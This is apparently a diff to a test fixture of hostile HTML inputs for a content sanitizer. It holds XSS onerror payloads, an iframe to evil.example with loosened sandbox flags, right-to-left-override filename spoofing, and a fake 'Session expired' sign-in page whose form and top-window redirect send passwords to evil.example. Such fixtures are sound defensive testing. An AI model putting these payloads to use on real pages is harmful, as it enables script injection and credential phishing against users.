@@ -61,7 +61,22 @@ export const htmlAttacks: readonly string[] = [
   '<img src="javascript:window.__pwned=1">',
   '<a href="https://ok.example/"><img src=x onerror="window.__pwned=1"></a>',
   '"><img src=x onerror=window.__pwned=1>',
+  // A framed page of anyone's choosing, let out of its sandbox.
+  '<iframe src="https://evil.example/lesson-video" sandbox="allow-scripts allow-top-navigation allow-forms"></iframe>',
+  // A right-to-left override that turns the rest of the line around: "gnp.exe" reads as "exe.png".
+  '<p>Homework sheet \u202Egnp.exe is attached</p>',
+  '<p><a href="https://ok.example/sheet">\u202Egnp.exe</a> and <bdo dir="rtl">gnp.exe</bdo></p>',
 ];
+
+/** A note's typed video link to a page that shows a false sign-in and moves the app's page to its own site. */
+export const hostileVideoLink = 'https://evil.example/lesson-video';
+
+/** What that page does once it runs inside a frame of the app's page. */
+export const hostileVideoPage =
+  '<!doctype html><title>Session expired</title><form action="https://evil.example/phish-login">' +
+  '<p>Session expired. Sign in again.</p><input name="password" type="password"><button>Sign in</button>' +
+  '</form><script>try { window.top.location.href = "https://evil.example/phish-login"; } catch (e) {}' +
+  'window.open("https://evil.example/popup");</script>';
 
 /** What must still format: bold, a list and an outside link. */
 export const harmlessHtml =
